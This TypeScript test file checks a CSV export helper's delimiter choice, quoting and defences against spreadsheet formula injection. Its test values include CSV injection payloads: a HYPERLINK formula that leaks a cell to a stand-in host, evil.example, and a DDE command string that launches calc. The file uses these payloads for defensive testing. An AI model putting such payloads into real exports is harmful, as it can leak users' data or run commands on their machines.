/*
 * Checks how delimitedLinesInSlices picks a delimiter, quotes values and guards against formulas,
 * either directly or through helpers that join its lines. Results are compared with literal text
 * or read back by independent parsers: csv-parse, Python's csv module and, where installed,
 * Gnumeric. The latter two run as child processes, so the Python test needs a python3 to run,
 * while the Gnumeric test is skipped when its converter is absent. Only the final test passes a
 * `shown` function; the others rely on the default, which leaves texts unchanged.
 */
import { execFileSync } from "node:child_process";
import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { parse } from "csv-parse/sync";
import { describe, expect, it } from "vitest";
import { delimitedLinesInSlices } from "./delimitedText";

/**
 * Joins with an empty separator because each line already ends with its own line feed. When no
 * delimiter is left, there are no lines and the text is empty.
 */
const delimitedTextInSlices = async (heads: string[], values: Array<Array<string | boolean>>) => {
  const { delimiter, lines } = await delimitedLinesInSlices(heads, values);
  return { delimiter, text: lines.join("") };
};

/** Debian's Python, with the standard library; any python3 on the path otherwise. */
const PYTHON = existsSync("/usr/bin/python3") ? "/usr/bin/python3" : "python3";

/** Gnumeric's converter, where Debian's gnumeric is installed. */
const SSCONVERT = "/usr/bin/ssconvert";

const delimiterOf = async (heads: string[], values: Array<Array<string | boolean>>) => (await delimitedTextInSlices(heads, values)).delimiter;

describe("the delimited text", () => {
  const titles = ["Name", "Visit", "Member", "Note"];
  const rows = [
    ["Ann", "06/15/2018 2:30 PM", true, "Hi there"],
    ['Bob "B" Smith', "", false, "a, b"],
  ];

  it("writes the example byte for byte, with the vertical bar as a comma stands in a value", async () => {
    const { delimiter, text } = await delimitedTextInSlices(titles, rows);
    expect(delimiter).toBe("|");
    // Quotes inside a value are doubled, booleans stand without quotes, and an empty string still
    // gets its pair of quotes.
    expect(text).toBe('"Name"|"Visit"|"Member"|"Note"\n"Ann"|"06/15/2018 2:30 PM"|true|"Hi there"\n"Bob ""B"" Smith"|""|false|"a, b"\n');
    // The three lines take 31, 43 and 34 bytes, line feeds included.
    expect(Buffer.byteLength(text, "utf8")).toBe(108);
  });

  it.each([
    ["nothing to avoid", ["A"], [["x"]], ","],
    ["a comma in a title", ["A,B"], [["x"]], "|"],
    ["true and false count as text", ["A"], [[true], ["|,%"]], "#"],
  ])("%s", async (_, heads, values, delimiter) => {
    // In the third case the string strikes the comma, bar and percent sign, which leaves "#"; the
    // boolean is struck as the text "true", which holds no candidate.
    expect(await delimiterOf(heads, values)).toBe(delimiter);
  });

  it("gives no delimiter and no text where every candidate occurs somewhere", async () => {
    // The title uses up the first five candidates and the value the other six, so the result is
    // undefined only if titles and values are both scanned.
    expect(await delimitedTextInSlices([",|%#@"], [["][><*~"]])).toEqual({ delimiter: undefined, text: "" });
  });

  // The candidates in their order, written out: each is taken once every one before it occurs.
  it.each([
    [",", "|"],
    [",|", "%"],
    [",|%", "#"],
    [",|%#", "@"],
    [",|%#@", "]"],
    [",|%#@]", "["],
    [",|%#@][", ">"],
    [",|%#@][>", "<"],
    [",|%#@][><", "*"],
    [",|%#@][><*", "~"],
  ])("with %j in a value takes %j", async (taken, delimiter) => {
    expect(await delimiterOf(["A"], [[taken]])).toBe(delimiter);
  });

  it("makes the same text with the browser given its turn between rows", async () => {
    const many = Array.from({ length: 5_000 }, (_, n) => [`row ${n}`, n % 2 === 0, `a|b ${n}`]);
    const { delimiter, text } = await delimitedTextInSlices(["One", "Two", "Three"], many);
    expect(delimiter).toBe(",");
    // The parser returns strings only, so the booleans are mapped with String before comparing.
    // The comparison also fails if a row is lost or changes place between slices.
    expect(parse(text, { delimiter })).toEqual([["One", "Two", "Three"], ...many.map((row) => row.map(String))]);
  });

  it("reads back with a standard CSV parser as the titles and values, line breaks and quotes kept", async () => {
    const values = [['say "hi"\nthen go', "", true, "x|y"]];
    const { delimiter, text } = await delimitedTextInSlices(["Bob`s", "T", "C", "D"], values);
    // With relax_quotes off, a stray quote in an unquoted field is an error instead of being
    // accepted.
    expect(parse(text, { delimiter: delimiter!, relax_quotes: false })).toEqual([
      ["Bob`s", "T", "C", "D"],
      ['say "hi"\nthen go', "", "true", "x|y"],
    ]);
  });
});

// The guard looks at the first character after leading whitespace but puts the apostrophe before
// the whole text. So " -5" stays, because "-5" is a signed number, while "- 5" is guarded because
// the blank after the sign breaks the number. A leading tab or carriage return is guarded whatever
// follows it.
describe("cells that a spreadsheet would run", () => {
  it.each([
    ['=HYPERLINK("http://evil.example/?leak="&B1)', `'=HYPERLINK("http://evil.example/?leak="&B1)`],
    ["@SUM(A1:A2)", "'@SUM(A1:A2)"],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ["-2+3", "'-2+3"],
    ["-", "'-"],
    ["\tx", "'\tx"],
    ["\rx", "'\rx"],
    ["-5", "-5"],
    ["+3.2", "+3.2"],
    ["-.5", "-.5"],
    ["-1e3", "-1e3"],
    ["-12", "-12"],
    ["-3.25", "-3.25"],
    ["-.25", "-.25"],
    ["-1e-3", "-1e-3"],
    ["+2E10", "+2E10"],
    ["- 5", "'- 5"],
    ["a\tb", "a\tb"],
    ["well-known", "well-known"],
    ["a=b", "a=b"],
    [" =1+2", "' =1+2"],
    ["\n=1+2", "'\n=1+2"],
    [" \n @x", "' \n @x"],
    [" -z", "' -z"],
    [" -5", " -5"],
    ["", ""],
  ])("writes %j as %j", async (value, cell) => {
    // The title starts with "=" to show that the header line passes through the same guard as the
    // values.
    const { delimiter, lines } = await delimitedLinesInSlices(["=Title", "B"], [[value, true]]);
    const read = parse(lines.join(""), { delimiter: delimiter! });
    expect(read).toEqual([["'=Title", "B"], [cell, "true"]]);
  });

  it("reads back with Python's csv module with no cell that starts a formula", async () => {
    // "plain, text" rules out the comma, so Python receives the bar as its delimiter. Python's
    // text-mode input turns carriage returns into line feeds, so a value holding one would not
    // compare equal here.
    const values = ['=HYPERLINK("http://evil.example/?leak="&B1)', "@x", "+y", "-z", "\tq", "-5", "+3.2", "plain, text", 'a "quote"\nand a line'];
    const { delimiter, lines } = await delimitedLinesInSlices(values.map((_, n) => `T${n}`), [values]);
    const script = "import csv, json, sys\nprint(json.dumps(list(csv.reader(sys.stdin, delimiter=sys.argv[1]))))";
    const read = JSON.parse(execFileSync(PYTHON, ["-c", script, delimiter!], { input: lines.join(""), encoding: "utf8" })) as string[][];
    const cells = read[1]!;
    // A sign directly followed by a digit is let through, since "-5" and "+3.2" are meant to stay
    // numbers.
    expect(cells.filter((cell) => /^[=@+\-\t\r]/.test(cell) && !/^[+-]\d/.test(cell))).toEqual([]);
    // Removing one leading apostrophe must give back the input; this works because no input value
    // starts with an apostrophe itself.
    expect(cells.map((cell) => cell.replace(/^'/, ""))).toEqual(values);
    expect(cells.slice(5, 7)).toEqual(["-5", "+3.2"]);
  });

  // Gnumeric computes a formula cell as it imports it: "=1+2" comes back as 3. A cell kept as text comes back as it was written.
  it.skipIf(!existsSync(SSCONVERT))("imports into Gnumeric with every cell as its text and no formula computed", async () => {
    const values = ['=HYPERLINK("http://evil.example/?leak="&B1)', "=1+2", "@SUM(1)", "+1+2", "-1+2", "-z", "\tq", "-5", " =1+2", "\n=1+2"];
    const { delimiter, lines } = await delimitedLinesInSlices(values.map((_, n) => `T${n}`), [values]);
    // The converter is given no delimiter option, so the sample values must avoid commas to keep
    // the file comma-separated.
    expect(delimiter).toBe(",");
    const folder = mkdtempSync(join(tmpdir(), "csv-"));
    try {
      writeFileSync(join(folder, "export.csv"), lines.join(""));
      execFileSync(SSCONVERT, [join(folder, "export.csv"), join(folder, "imported.csv")], { stdio: "ignore" });
      const [, imported] = parse(readFileSync(join(folder, "imported.csv"), "utf8")) as string[][];
      // The expected cells carry no apostrophe, because Gnumeric takes it as a text marker on
      // import.
      expect(imported).toEqual(values);
    } finally {
      // Runs even when an expectation above throws, so no temporary folder stays behind.
      rmSync(folder, { recursive: true, force: true });
    }
  });
});

describe("a text shown as its characters", () => {
  // The raw value starts with "&", which the guard ignores. Decoding gives "=1+2", and only then
  // does the guard add its apostrophe; in the opposite order the cell would come out as a live
  // formula.
  it("is made safe after its character references are decoded, so that no reference hides a formula", async () => {
    const decode = (text: string) => text.replace(/&#61;/g, "=");
    const { delimiter, lines } = await delimitedLinesInSlices(["A"], [["&#61;1+2"]], decode);
    expect(parse(lines.join(""), { delimiter: delimiter! })).toEqual([["A"], ["'=1+2"]]);
  });
});
